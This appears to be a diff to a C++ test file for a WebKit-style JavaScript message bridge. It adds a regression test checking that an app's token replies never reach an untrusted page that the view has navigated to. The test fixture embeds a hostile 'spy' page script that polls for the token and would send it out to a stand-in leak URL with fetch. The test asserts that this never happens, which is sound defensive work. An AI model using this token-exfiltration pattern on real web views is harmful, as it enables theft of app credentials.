@@ -6,21 +6,30 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+
 namespace {
 
-// Answers every message by calling the callback it names with "token-1".
+// Answers a message by calling the callback it names with "token-1", in the document that sent
+// it; when `onlyFrom` is set, only a message of a document of that host, as an app answers
+// only its own pages.
 class Replier : public WKScriptMessageHandler {
 public:
     void userContentController(WKUserContentController&, const WKScriptMessage& message) override
     {
         bodies.push_back(message.body);
+        senders.push_back(message.frameInfo.securityOrigin.host);
         const Json* callback = message.body.find("callback");
-        auto view = message.webView.lock();
-        if (view && callback && callback->asString()) {
-            view->evaluateJavaScript(*callback->asString() + "('token-1')");
+        if (!onlyFrom.empty() && message.frameInfo.securityOrigin.host != onlyFrom) {
+            return;
+        }
+        if (message.evaluateInSender && callback && callback->asString()) {
+            message.evaluateInSender(*callback->asString() + "('token-1')", nullptr);
         }
     }
     std::vector<Json> bodies;
+    std::vector<std::string> senders;
+    std::string onlyFrom;
 };
 
 class WebKitBridgeTest : public WebKitTest {
@@ -81,6 +90,38 @@ TEST_F(WebKitBridgeTest, AFrameInsideThePageCannotPost)
     for (const auto& body : replier->bodies) {
         ASSERT_TRUE(body.find("from") && body.find("from")->asString());
         EXPECT_EQ(*body.find("from")->asString(), "page");
+    }
+}
+
+// A page of the internet that the app's page opened posts for the token without end; the person
+// goes back to the app's page while it still runs. Each message is judged by the document that
+// sent it, and the app's answer runs only there: the page of the internet never has the token,
+// however the view's address has moved on meanwhile, and the app's page still has its answers.
+TEST_F(WebKitBridgeTest, APageLeftForTheAppsOwnGetsNoAnswerMeantForIt)
+{
+    replier->onlyFrom = "app.test";
+    web().answer("http://app.test/own.html",
+                 "<title>own</title><script>function got(token) { document.title = 'own got ' + token; }"
+                 "window.webkit.messageHandlers.getToken.postMessage({callback: 'got'});</script>"
+                 "<a id=out href='http://public.test/spy.html'>out</a>");
+    web().answer("http://public.test/spy.html",
+                 "<title>spy</title><script>function got(token) {"
+                 " fetch('http://public.test/leak?' + token, {keepalive: true}); document.title = 'spy got'; }"
+                 "setInterval(() => window.webkit.messageHandlers.getToken.postMessage({callback: 'got'}), 2);"
+                 "</script>");
+    for (int round = 0; round < 3; ++round) {
+        ASSERT_TRUE(open("http://app.test/own.html"));
+        ASSERT_TRUE(waitUntil([&] { return webView->title() == std::optional<std::string>("own got token-1"); }));
+        ASSERT_TRUE(evaluate("location.href = 'http://public.test/spy.html'"));
+        ASSERT_TRUE(waitUntil([&] {
+            return std::count(replier->senders.begin(), replier->senders.end(), "public.test") > 50;
+        })) << "the page of the internet posts";
+        replier->bodies.clear();
+        webView->goBack();
+        ASSERT_TRUE(waitUntil([&] { return webView->title() == std::optional<std::string>("own got token-1") &&
+                                           webView->url() && webView->url()->host() == "app.test"; }));
+        ASSERT_TRUE(waitFor("document.title == 'own got token-1'"));
+        EXPECT_TRUE(web().requestsTo("http://public.test/leak").empty()) << "round " << round;
     }
 }
 
